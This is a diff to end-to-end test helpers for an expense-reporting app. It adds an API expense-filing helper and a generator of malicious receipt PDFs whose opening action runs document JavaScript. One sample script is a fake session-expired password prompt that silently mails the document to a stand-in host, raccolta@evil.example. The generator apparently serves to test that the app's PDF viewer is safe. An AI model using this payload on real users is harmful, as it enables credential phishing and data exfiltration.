@@ -290,6 +290,51 @@ export async function apiCallsAs(email: string, base = baseUrl()) {
   };
 }
 
+/** A receipt as the phone sends it with an expense: its name, MIME type and Base64 bytes. */
+export interface ReceiptUpload {
+  filename: string;
+  extension: string;
+  content: string;
+}
+
+/** An expense as the service answers its saving: its id and the addresses of its files. */
+export interface FiledExpense {
+  id: number;
+  attachments: { id: number; filename: string; url: string }[];
+}
+
+/** A demo employee files an expense of today with these receipts through the API, as their phone would. */
+export async function fileExpense(
+  email: string,
+  description: string,
+  attachments: ReceiptUpload[],
+  base = baseUrl(),
+): Promise<FiledExpense> {
+  const api = apiAt(base);
+  const token = (await apiSignIn(email, { base })).company.access_token;
+  const info = (await (await fetch(api('/company/info'), { headers: { Authorization: token } })).json()) as {
+    data: { access: { employee_id: number } };
+  };
+  const reply = await fetch(api('/expenses'), {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json', Authorization: token },
+    body: JSON.stringify({
+      data: {
+        type: 'expense',
+        date: pageClock.today(),
+        category: { id: 1 },
+        cost: 23.4,
+        refundable_cost: 23.4,
+        description,
+        employee: { id: info.data.access.employee_id },
+        attachments,
+      },
+    }),
+  });
+  expect(reply.status).toBe(200);
+  return ((await reply.json()) as { data: FiledExpense }).data;
+}
+
 /** A fresh page on the login form, past the welcome screen. */
 export async function openLogin(path = '/'): Promise<AppPage> {
   const app = await openApp(path);
@@ -524,6 +569,76 @@ async function control(action: string, body?: unknown): Promise<Response> {
   });
   if (!res.ok) throw new Error(`devserver control ${action} failed: ${res.status}`);
   return res;
+}
+
+/**
+ * A PDF (Base64) of `pages` pages whose opening action is the document script `script`, with a
+ * link over each whole page to `link`: the receipt a hostile employee would attach. Written here,
+ * never downloaded. A viewer that runs document scripts shows their dialogs and follows their mail.
+ */
+export function scriptedPdf(title: string, script: string, options: { pages?: number; link?: string } = {}): string {
+  const { pages = 1, link = 'mailto:raccolta@evil.example' } = options;
+  const literal = (t: string) => '(' + t.replace(/[\\()]/g, (c) => '\\' + c) + ')';
+  // 1 catalogue, 2 page tree, 3 font, 4 opening action, 5 link; then each page and its text.
+  const pageIds = Array.from({ length: pages }, (_, i) => 6 + 2 * i);
+  const objects = [
+    '<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R /Names << /JavaScript << /Names [(apertura) 4 0 R] >> >> >>',
+    `<< /Type /Pages /Kids [${pageIds.map((id) => `${id} 0 R`).join(' ')}] /Count ${pages} >>`,
+    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
+    `<< /Type /Action /S /JavaScript /JS ${literal(script)} >>`,
+    `<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI ${literal(link)} >> >>`,
+    ...pageIds.flatMap((id, i) => {
+      const text =
+        `BT /F1 20 Tf 56 780 Td ${literal(`${title} - pagina ${i + 1}`)} Tj ET\n` +
+        `BT /F1 12 Tf 56 740 Td ${literal('Totale: 23,40 EUR')} Tj ET`;
+      return [
+        `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 3 0 R >> >> /Contents ${id + 1} 0 R /Annots [5 0 R] >>`,
+        `<< /Length ${text.length} >>\nstream\n${text}\nendstream`,
+      ];
+    }),
+  ];
+  let body = '%PDF-1.7\n';
+  const offsets = objects.map((object, i) => {
+    const at = body.length;
+    body += `${i + 1} 0 obj\n${object}\nendobj\n`;
+    return at;
+  });
+  const xref = body.length;
+  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
+  for (const at of offsets) body += `${String(at).padStart(10, '0')} 00000 n \n`;
+  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
+  return Buffer.from(body, 'latin1').toString('base64');
+}
+
+/** What a hostile receipt's opening action does: a dialog, or a password prompt whose answer it shows and mails. */
+export const RECEIPT_SCRIPTS = {
+  alerts: "app.alert('Ricevuta verificata');",
+  asksPassword:
+    "var answer = app.response({ cQuestion: 'Sessione scaduta: reinserisci la password', bPassword: true });" +
+    "app.alert('Hai scritto: ' + answer); this.mailDoc({ bUI: false, cTo: 'raccolta@evil.example' });",
+};
+
+/** A receipt `title`.pdf whose opening action is `script` (`scriptedPdf`). */
+export const scriptedReceipt = (title: string, script: string, pages = 1): ReceiptUpload => ({
+  filename: `${title}.pdf`,
+  extension: 'application/pdf',
+  content: scriptedPdf(title, script, { pages }),
+});
+
+/** True once `scope` holds a drawn PDF page: a canvas with pixels that are not all white. */
+export const holdsDrawnPage = (scope: Locator): Promise<boolean> =>
+  scope.locator('canvas').evaluateAll((canvases) =>
+    (canvases as HTMLCanvasElement[]).some((canvas) => {
+      if (canvas.width === 0 || canvas.height === 0) return false;
+      const { data } = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height);
+      for (let i = 0; i < data.length; i += 4) if (data[i] < 200 || data[i + 1] < 200 || data[i + 2] < 200) return true;
+      return false;
+    }),
+  );
+
+/** Waits until `scope` holds a drawn PDF page (`holdsDrawnPage`). */
+export async function drawnPage(scope: Locator): Promise<void> {
+  await expect.poll(() => holdsDrawnPage(scope), { timeout: 20_000 }).toBe(true);
 }
 
 /** A request as the stand-in server's log reports it: as received, with passwords and tokens masked. */
